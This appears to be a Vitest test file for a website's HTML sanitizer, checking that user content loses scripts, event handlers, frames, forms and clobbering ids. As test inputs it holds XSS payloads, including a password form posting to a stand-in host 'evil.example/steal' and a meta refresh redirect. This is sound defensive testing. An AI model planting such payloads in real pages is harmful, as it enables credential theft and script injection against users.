import DOMPurify from 'isomorphic-dompurify'
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from '~/core/services/safety/sanitizeHtml'
import { USER_CONTENT_PREFIX } from '~/core/services/safety/userContentIds'

describe('sanitizeHtml', () => {
  it.each([
    ['<p>ok</p><script>alert(1)</script>', '<p>ok</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['<a href="data:text/html,hi">x</a>', '<a>x</a>'],
    ['<a href="tel:+40700">x</a>', '<a>x</a>'],
    ['<style>body{display:none}</style><b>b</b>', '<b>b</b>'],
    ['<form action="https://evil.example"><input name="p"></form>', ''],
    ['<iframe src="https://evil.example"></iframe>', ''],
  ])('drops what can run or pass for the site: %s', (html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it('keeps classes and titles, ids and names under the prefix, and sends links to a new tab with the given rel', () => {
    const html = '<div id="Cookies" class="TableContainer" title="t"><a href="https://ovaro.ro/x" name="top">a</a> <a href="mailto:a@b.ro">m</a></div>'
    expect(sanitizeHtml(html)).toBe(`<div class="TableContainer" title="t" id="${USER_CONTENT_PREFIX}Cookies"><a href="https://ovaro.ro/x" name="${USER_CONTENT_PREFIX}top" rel="noopener noreferrer" target="_blank">a</a> <a href="mailto:a@b.ro" rel="noopener noreferrer" target="_blank">m</a></div>`)
    expect(sanitizeHtml('<a href="https://x.ro" rel="opener">x</a>', { linkRel: 'noopener noreferrer nofollow' }))
      .toContain('rel="noopener noreferrer nofollow"')
    expect(sanitizeHtml('<a href="https://x.ro">x</a>')).toContain('rel="noopener noreferrer"')
  })

  // HTML that stands for the page's payload, with what a forged state would draw.
  const forgedPayload = '<p>Descriere</p><div id="__NUXT_DATA__" data-ssr="true">[{"state":1},{"title":"Fals"}]</div>'
    + '<img src="x" onerror="window.__ran = true"><iframe srcdoc="<script>parent.__ran = true</script>"></iframe>'
    + '<form action="https://evil.example/steal"><input type="password" name="password"></form>'
    + '<meta http-equiv="refresh" content="0;url=https://evil.example"><img name="cookie" src="y.png"><a id="location" href="https://x.ro">l</a>'

  it.each([
    ['a job or company description, or the terms', {}],
    ['a blog excerpt', { allowedTags: ['p', 'em', 'strong', 'br', 'a'] }],
  ])('in %s, HTML that stands for the payload or a document property keeps no id or name of them, and nothing that runs, frames, posts or leads away', (_case, options) => {
    const clean = sanitizeHtml(forgedPayload, options)
    const names = [...clean.matchAll(/\s(?:id|name)="([^"]*)"/g)].map(([, value = '']) => value)
    expect(names.every(value => value.startsWith(USER_CONTENT_PREFIX))).toBe(true)
    expect(clean).not.toMatch(/id="__NUXT_DATA__"|onerror|<iframe|srcdoc|<form|<input|<meta|refresh|evil\.example/i)
    expect(clean).toContain('Descriere')
  })

  it('answers empty text for nothing', () => {
    expect(sanitizeHtml(null)).toBe('')
    expect(sanitizeHtml(undefined)).toBe('')
  })

  it('with a list of elements keeps only those, and of a link only its address', () => {
    const excerpt = '<p class="x" style="color:red">Ce să <strong>citești</strong>, <em>azi</em><br><a href="https://blog.ro/a" onclick="x()">aici</a> '
      + '<a href="javascript:alert(1)">nu</a></p><img src=x onerror=alert(1)><script>alert(1)</script><h2>Titlu</h2>'
    expect(sanitizeHtml(excerpt, { allowedTags: ['p', 'em', 'strong', 'br', 'a'] }))
      .toBe('<p>Ce să <strong>citești</strong>, <em>azi</em><br><a href="https://blog.ro/a" rel="noopener noreferrer" target="_blank">aici</a> <a>nu</a></p>Titlu')
  })

  it('works a text out once per set of options, and keeps the sets apart', () => {
    const html = '<p><a href="https://x.ro">x</a> <em>e</em></p>'
    const wide = sanitizeHtml(html)
    const narrow = sanitizeHtml(html, { allowedTags: ['p', 'a'] })
    expect(narrow).toBe('<p><a href="https://x.ro" rel="noopener noreferrer" target="_blank">x</a> e</p>')
    expect(wide).toContain('<em>e</em>')
    expect(sanitizeHtml(html, { linkRel: 'nofollow' })).toContain('rel="nofollow"')

    let nodesRead = 0
    DOMPurify.addHook('beforeSanitizeElements', () => {
      nodesRead++
    })
    try {
      expect([sanitizeHtml(html), sanitizeHtml(html, { allowedTags: ['p', 'a'] })]).toEqual([wide, narrow])
      expect(nodesRead).toBe(0)
      sanitizeHtml(`${html} `)
      expect(nodesRead).toBeGreaterThan(0)
    }
    finally {
      DOMPurify.removeHooks('beforeSanitizeElements')
    }
  })
})
